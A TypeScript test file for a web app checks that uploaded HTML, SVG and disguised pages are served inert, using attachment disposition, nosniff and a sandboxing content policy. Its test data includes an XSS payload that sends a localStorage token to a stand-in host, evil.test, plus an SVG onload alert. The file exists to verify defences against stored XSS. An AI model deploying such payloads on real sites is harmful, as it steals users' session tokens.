import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { createStandIn } from './app'
import { createDb } from './db'
import { createServerApp } from './serve'

const POLICY = "default-src 'self'; script-src 'self'; object-src 'none'"
let root: string

beforeAll(() => {
  root = mkdtempSync(join(tmpdir(), 'orvex-serve-'))
  writeFileSync(join(root, 'index.html'), `<!doctype html><html><head><meta http-equiv="Content-Security-Policy" content="${POLICY}" /></head><body></body></html>`)
})
afterAll(() => rmSync(root, { recursive: true, force: true }))

/** Uploads a file as a member through the site's storage route and fetches it back from the address answered. */
async function roundTrip(fetch: (r: Request) => Response | Promise<Response>, base: string, file: File): Promise<Response> {
  const form = new FormData()
  form.append('token', 't3')
  form.append('file', file)
  const reply = await (await fetch(new Request(`${base}upload/localUpload`, { method: 'POST', body: form }))).json()
  expect(reply).toMatchObject({ code: 1 })
  return fetch(new Request(reply.data.url))
}

const PAGE = '<script>fetch("https://evil.test/?" + localStorage.getItem("sec:token"))</script>'
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])

describe('files the stand-in keeps', () => {
  it.each([
    ['an html page', new File([PAGE], 'login.html', { type: 'text/html' }), 'application/octet-stream', /^attachment; filename="login\.html"/],
    ['an svg picture, which can hold script', new File(['<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'], 'a.svg', { type: 'image/svg+xml' }), 'application/octet-stream', /^attachment;/],
    ['a page claiming to be text', new File([PAGE], 'x.txt', { type: 'text/plain' }), 'application/octet-stream', /^attachment;/],
    ['a png picture', new File([PNG], 'shot.png', { type: 'image/png' }), 'image/png', /^inline; filename="shot\.png"/],
  ])('serves %s from the app\'s origin inert', async (_name, file, type, disposition) => {
    const s = createStandIn({ apiBase: 'https://api.test/', webBase: 'https://web.test/' }, createDb())
    s.db.tokens.set('t3', 3)
    // the stand-in answers paths under its API base
    const res = await roundTrip((r) => s.api.fetch(new Request(`http://x${new URL(r.url).pathname}`, r)), 'https://api.test/', file)
    expect(res.status).toBe(200)
    expect(res.headers.get('content-type')).toBe(type)
    expect(res.headers.get('content-disposition')).toMatch(disposition)
    expect(res.headers.get('x-content-type-options')).toBe('nosniff')
    expect(res.headers.get('content-security-policy')).toMatch(/\bsandbox\b/)
    expect(new Uint8Array(await res.arrayBuffer())).toEqual(new Uint8Array(await file.arrayBuffer()))
  })
})

describe('npm start', () => {
  it('sends the page\'s policy, nosniff and no referrer with the app and the API, and keeps a file\'s own policy', async () => {
    const app = createServerApp({ root })
    const fetch = (r: Request) => app.fetch(r)
    for (const path of ['/', '/pages/home/home', '/api/orvexUsers/regConfig']) {
      const res = await fetch(new Request(`http://localhost${path}`))
      expect([path, res.headers.get('content-security-policy'), res.headers.get('x-content-type-options'), res.headers.get('referrer-policy')]).toEqual([
        path, POLICY, 'nosniff', 'no-referrer',
      ])
    }
    const login = await (await fetch(new Request('http://localhost/api/orvexUsers/userLogin', { method: 'POST', body: new URLSearchParams({ params: JSON.stringify({ name: 'member', password: 'member123' }) }) }))).json()
    const form = new FormData()
    form.append('token', login.data.token)
    form.append('file', new File([PAGE], 'x.html', { type: 'text/html' }))
    const reply = await (await fetch(new Request('http://localhost/api/upload/localUpload', { method: 'POST', body: form }))).json()
    const file = await fetch(new Request(reply.data.url))
    expect(file.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox")
    expect(file.headers.get('content-disposition')).toMatch(/^attachment;/)
  })
})
